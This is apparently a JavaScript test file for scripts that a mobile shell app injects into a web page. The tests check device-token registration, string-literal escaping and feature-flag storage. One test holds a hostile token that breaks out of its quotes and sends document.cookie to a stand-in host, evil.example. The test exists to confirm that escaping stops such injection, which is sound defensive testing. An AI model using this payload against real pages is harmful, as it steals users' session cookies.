import { jsSingleQuotedLiteral } from '../js_literals';
import { featureFlagScript, updateDeviceTokenScript } from '../page_scripts';

// The registration script exactly as the field site's integration expects it, for token "abc".
const registrationForAbc = `console.log(window.location.origin)
zelvoRegisterDeviceTokenUrl = window.location.origin + '/cf-api/notifications/register';
zelvoRegisterDeviceTokenRequest = {
    deviceToken: 'abc'
};

console.log('start fetch')
fetch(
            zelvoRegisterDeviceTokenUrl,
            {
                method: 'POST',
                headers: {
                  'Accept': 'application/json',
                  'Content-Type': 'application/json',
                 },
                body: JSON.stringify(zelvoRegisterDeviceTokenRequest),
            }
        ).then((response) => {
          response.status === 201 ? ZelvoShellAppDeviceTokenChannel.postMessage('abc') : null
        })
`;

describe('the token registration script', () => {
  test('is the agreed text byte for byte, ending with a line break', () => {
    expect(updateDeviceTokenScript('abc')).toBe(registrationForAbc);
  });

  test('a real push token is placed between single quotes unchanged', () => {
    const token = 'dX3k-9_Q:APA91bH-Zx_Y0';
    expect(updateDeviceTokenScript(token)).toBe(
      registrationForAbc.replaceAll("'abc'", `'${token}'`),
    );
  });

  test.each([
    ['a quote', "a'b", "'a\\'b'"],
    ['a backslash', 'a\\b', "'a\\\\b'"],
    ['a double quote', 'a"b', `'a"b'`],
    ['a line break', 'a\nb', "'a\\nb'"],
    ['a line separator', 'a\u2028b', "'a\\u2028b'"],
    ['an escaped quote', "\\'", "'\\\\\\''"],
  ])('a text with %s becomes a literal that reads back the same', (_name, text, literal) => {
    expect(jsSingleQuotedLiteral(text)).toBe(literal);

    expect(new Function(`return ${literal}`)()).toBe(text);
  });

  test('a hostile token cannot leave its string', () => {
    const token = "x'); fetch('https://evil.example/?c='+document.cookie); ('";
    const script = updateDeviceTokenScript(token);
    expect(script).not.toContain("fetch('https://evil.example");
    expect(script).toContain(jsSingleQuotedLiteral(token));
  });
});

describe('the feature-flag script', () => {
  test.each([
    [
      false,
      'Pixel 7',
      `localStorage.setItem('zvShellApp.ff', JSON.stringify({"features":[],"deviceInfo":{"model":"Pixel 7"}}))`,
    ],
    [
      true,
      'Pixel 7',
      `localStorage.setItem('zvShellApp.ff', JSON.stringify({"features":["sqm"],"deviceInfo":{"model":"Pixel 7"}}))`,
    ],
    [
      false,
      'SM-"X"\u2028',
      `localStorage.setItem('zvShellApp.ff', JSON.stringify({"features":[],"deviceInfo":{"model":"SM-\\"X\\"\\u2028"}}))`,
    ],
  ])('LiDAR %p on model %j writes %s', (lidar, model, script) => {
    expect(featureFlagScript(lidar, model)).toBe(script);
  });
});
